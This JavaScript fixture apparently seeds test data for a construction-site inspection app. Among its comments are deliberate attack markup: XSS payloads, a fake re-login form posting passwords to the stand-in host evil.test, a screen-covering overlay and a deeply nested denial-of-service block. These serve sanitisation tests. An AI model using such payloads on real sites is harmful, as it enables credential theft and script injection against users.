// Initial workspace data (control sheet, auto-collected values, photos and documents) of
// the demo sites of Bâtiments du Littoral. Derived from fixed tables: two builds give the
// same records. Ids are derived from the site id so that they never collide:
// groups site*10+g, steps site*100+n, comments site*1000+k (k < 100),
// top-level files site*1000+500+n, child photos site*1000+600+n, marks site*1000+800+n.

import { USER } from './fixtures.mjs';

export const AUTHORS = {
  demo: { id: USER.demo, name: 'Camille Lefèvre' },
  // A colleague with no login of his own: his comments can never be edited from the app.
  colleague: { id: 9, name: 'Yann Le Bihan' },
};

export const LITTORAL_FIRST = 1001;
export const LITTORAL_LAST = 1035;
// Sites worth knowing (see README): auto-collected values, no files, hostile markup.
export const AUTO_COLLECTED_SITES = [1002, 1006];
export const NO_FILES_SITE = 1007;
export const CAMERA_KNOWN_SITE = 1006;
export const HOSTILE_MARKUP_SITE = 1035;
export const NESTED_MARKUP_SITE = 1010;

export const LOCKED_STEP_REFUSAL = 'L’étape « Réserves levées » reste verrouillée tant que le procès-verbal de réception n’est pas signé.';
export const LOCKED_FILE_REFUSAL = 'Ce plan est verrouillé par le bureau d’études et ne peut pas être supprimé.';

// [n, name, type, valueLabel] by group; n is the step's number inside the site. Step 11
// stands in two groups: one value fills both.
const GROUPS = [
  [1, 'Installation de chantier', [
    [1, 'Panneau de chantier affiché', 1, null],
    [2, 'Clôture et accès sécurisés', 1, null],
    [3, 'Base vie (vestiaires, sanitaires)', 1, null],
  ]],
  [2, 'Gros œuvre', [
    [4, 'Implantation conforme au plan', 1, null],
    [5, 'Fondations : profondeur relevée', 2, 'Profondeur relevée'],
    [6, 'Réservations et fourreaux en place', 1, null],
    [11, 'Surface de plancher mesurée', 2, 'Surface (m²)'],
  ]],
  [3, 'Réseaux et VRD', [
    [7, 'Regards de visite accessibles', '1', null],
    [8, 'Raccordement des eaux pluviales', 2, null],
  ]],
  [4, 'Réception', [
    [9, 'Nettoyage du chantier', 1, null],
    [11, 'Surface de plancher mesurée', 2, 'Surface (m²)'],
    [10, 'Réserves levées', 1, null],
    [12, 'Plan de récolement joint au dossier', 3, null],
  ]],
];

export const LOCKED_STEP = 10;
export const SHARED_STEP = 11;
export const OTHER_TYPE_STEP = 12;

const CHOICES = [null, 'yes', 'no', 'na', ''];
const RICH_VALUES = {
  5: ['<p>1,20 m sous le terrain naturel, <strong>conforme</strong> à l’étude de sol.</p>', null, ''],
  8: ['<p>Raccordé au réseau communal.</p><ul><li>Regard R1 posé</li><li>Test d’écoulement : <em>satisfaisant</em></li></ul>', null],
  11: [null, '<p>142 m²</p>'],
};

function valueOf(siteId, n, type) {
  if (Number(type) === 1) {
    return CHOICES[(siteId + n) % CHOICES.length];
  }
  if (Number(type) === 2) {
    const values = RICH_VALUES[n];
    return values[(siteId + n) % values.length];
  }
  return null;
}

// [step n, k, author, date, HTML]
const COMMENTS = [
  [2, 1, 'colleague', '2026/01/12 08:40', '<p>Portail d’accès à reprendre : la chaîne de fermeture est <strong>absente</strong>.</p>'],
  [2, 2, 'demo', '2026/01/13 10:15', '<p>Chaîne posée ce matin, photo dans l’onglet Photos &amp; plans.</p>'],
  [4, 3, 'demo', '2026/01/12 09:05', '<p>Implantation vérifiée avec le géomètre :</p><ul><li>axe A conforme</li><li>axe B décalé de 2 cm</li></ul>'],
  [8, 4, 'colleague', '2026/01/15 16:30', '<p>Pente du collecteur à contrôler avant remblai.</p>'],
  [8, 5, 'demo', '2026/01/15 17:02', '<p>Pente mesurée à 1 %, <em>conforme</em>.</p>'],
  [11, 6, 'colleague', '2026/01/15 11:20', '<p>Relevé à confirmer par le métreur.</p>'],
];

// Markup that a screen must show as text or drop, never run.
const HOSTILE_COMMENT = '<p>Essai de balisage : <img src="x" onerror="window.__standinXss = 1">'
  + '<script>window.__standinXss = 2</script><a href="javascript:window.__standinXss = 3">lien</a> <b>fin</b></p>';

// Markup that would take over the screen if it reached the page as it is: a style sheet, a
// fixed full-screen block, a password form posting to another host and a remote picture.
const TAKEOVER_COMMENT = '<style>ion-content { --background: #ff0000; } .group-header { display: none; }</style>'
  + '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: #ffffff">Session expirée</div>'
  + '<form action="https://evil.test/login" method="post"><p>Reconnectez-vous :</p><input type="password" name="pw"><button type="submit">Envoyer</button></form>'
  + '<img src="https://evil.test/pixel.png"><p style="text-align: center"><b>Commentaire</b> centré</p>';

// A comment pasted from another tool: one sentence inside 60 000 blocks that are never closed
// (each one nests in the one before), 300 KB in all. Its group, "Réception", starts closed.
export const NESTED_COMMENT_TEXT = 'Benne évacuée, abords balayés.';
const NESTED_DEPTH = 60_000;
const NESTED_COMMENT = '<div>'.repeat(NESTED_DEPTH) + `<p>${NESTED_COMMENT_TEXT}</p>`;
const NESTED_STEP = 9;

function comment(siteId, k, authorKey, createdDate, html) {
  const author = AUTHORS[authorKey];
  return { id: siteId * 1000 + k, creatorId: author.id, creatorName: author.name, createdDate, comment: html };
}

function buildSheet(siteId) {
  return GROUPS.map(([g, name, steps]) => ({
    masterStep: { id: siteId * 10 + g, name },
    steps: steps.map(([n, stepName, type, valueLabel]) => {
      const comments = COMMENTS.filter(([stepN]) => stepN === n).map(([, k, author, date, html]) => comment(siteId, k, author, date, html));
      if (siteId === HOSTILE_MARKUP_SITE && n === 4) {
        comments.push(comment(siteId, 7, 'colleague', '2026/01/16 07:55', HOSTILE_COMMENT));
      }
      if (siteId === HOSTILE_MARKUP_SITE && n === 1) {
        comments.push(comment(siteId, 8, 'colleague', '2026/01/16 08:10', TAKEOVER_COMMENT));
      }
      if (siteId === NESTED_MARKUP_SITE && n === NESTED_STEP) {
        comments.push(comment(siteId, 9, 'colleague', '2026/01/16 09:30', NESTED_COMMENT));
      }
      return { id: siteId * 100 + n, name: stepName, type, value: valueOf(siteId, n, type), valueLabel, comments };
    }),
  }));
}

function autoCollected(siteId) {
  if (!AUTO_COLLECTED_SITES.includes(siteId)) {
    return [];
  }
  return [
    { stepId: siteId * 100 + SHARED_STEP, value: '<p>128,5 m² (relevé du scanner)</p>' },
    { stepId: siteId * 100 + 1, value: 'yes' },
    // A step that the sheet does not hold: the app must leave the sheet as it is.
    { stepId: 999999, value: 'no' },
  ];
}

function photo(media, id, fileName, createdDate, author, extra = {}) {
  return {
    id,
    fileType: 'image',
    path: `${media}document-${id}.svg`,
    fileName,
    createdDate,
    creatorName: AUTHORS[author].name,
    comments: [],
    markFiles: [],
    ...extra,
  };
}

function child(media, siteId, n, parentId, fileName, createdDate) {
  return photo(media, siteId * 1000 + 600 + n, fileName, createdDate, 'demo', { parent: parentId });
}

function documentFile(media, id, fileName, createdDate, author) {
  return {
    id,
    fileType: 'document',
    path: `${media}fichier-${id}.pdf`,
    fileName,
    createdDate,
    creatorName: AUTHORS[author].name,
    comments: [],
    markFiles: [],
  };
}

// Three days; a photo of the first day comes after one of the second, and must join the
// first day's group. The first photo has a mark with one photo, an empty mark and a mark
// with three photos: its child photos are numbered 1, 2.1, 2.2 and 2.3.
function buildFiles(siteId, media) {
  if (siteId === NO_FILES_SITE) {
    return [];
  }
  const top = (n) => siteId * 1000 + 500 + n;
  const mark = (n) => siteId * 1000 + 800 + n;
  return [
    photo(media, top(1), 'facade-nord.jpg', '2026/01/12 08:52', 'demo', {
      comments: [
        { x: 22.5, y: 31, message: 'Fissure en pied de façade à surveiller' },
        { x: 70, y: 58.25, message: 'Descente d’eaux pluviales à raccorder' },
      ],
      markFiles: [
        { id: mark(1), x: 35, y: 40, images: [child(media, siteId, 1, top(1), 'facade-nord-detail-fissure.jpg', '2026/01/12 08:55')] },
        { id: mark(2), x: 50, y: 75, images: [] },
        {
          id: mark(3),
          x: 82.5,
          y: 18,
          images: [
            child(media, siteId, 2, top(1), 'facade-nord-menuiserie-1.jpg', '2026/01/12 08:57'),
            child(media, siteId, 3, top(1), 'facade-nord-menuiserie-2.jpg', '2026/01/12 08:58'),
            child(media, siteId, 4, top(1), 'facade-nord-menuiserie-3.jpg', '2026/01/12 08:58'),
          ],
        },
      ],
    }),
    documentFile(media, top(2), 'plan-de-masse.pdf', '2026/01/12 09:30', 'colleague'),
    photo(media, top(3), 'fondations-angle-est.jpg', '2026/01/13 11:04', 'colleague'),
    photo(media, top(4), 'portail-acces.jpg', '2026/01/12 16:20', 'demo'),
    documentFile(media, top(5), 'compte-rendu-visite-15-01.pdf', '2026/01/15 18:10', 'demo'),
    photo(media, top(6), 'regard-eaux-pluviales.jpg', '2026/01/15 16:45', 'demo', {
      comments: [{ x: 48, y: 52, message: 'Tampon fonte posé' }],
      markFiles: [{ id: mark(4), x: 60, y: 35, images: [child(media, siteId, 5, top(6), 'regard-eaux-pluviales-fond.jpg', '2026/01/15 16:47')] }],
    }),
  ];
}

export const LOCKED_FILE = 2;

export function emptyWorkspace() {
  return { sheet: [], updateAutoCollectedData: false, autoCollected: [], files: [], firstProjectCam: false, lockedStepIds: [], lockedFileIds: [] };
}

// Comments added through the service take ids above every fixture id.
export const FIRST_NEW_COMMENT_ID = 5000001;

// Workspaces by site id, for every site of the company; the sites of the other companies
// get an empty one when first asked for.
export function buildWorkspaces(media) {
  const workspaces = new Map();
  for (let siteId = LITTORAL_FIRST; siteId <= LITTORAL_LAST; siteId++) {
    workspaces.set(siteId, {
      ...emptyWorkspace(),
      sheet: buildSheet(siteId),
      updateAutoCollectedData: AUTO_COLLECTED_SITES.includes(siteId),
      autoCollected: autoCollected(siteId),
      files: buildFiles(siteId, media),
      firstProjectCam: siteId === CAMERA_KNOWN_SITE,
      lockedStepIds: [siteId * 100 + LOCKED_STEP],
      lockedFileIds: [siteId * 1000 + 500 + LOCKED_FILE],
    });
  }
  return workspaces;
}
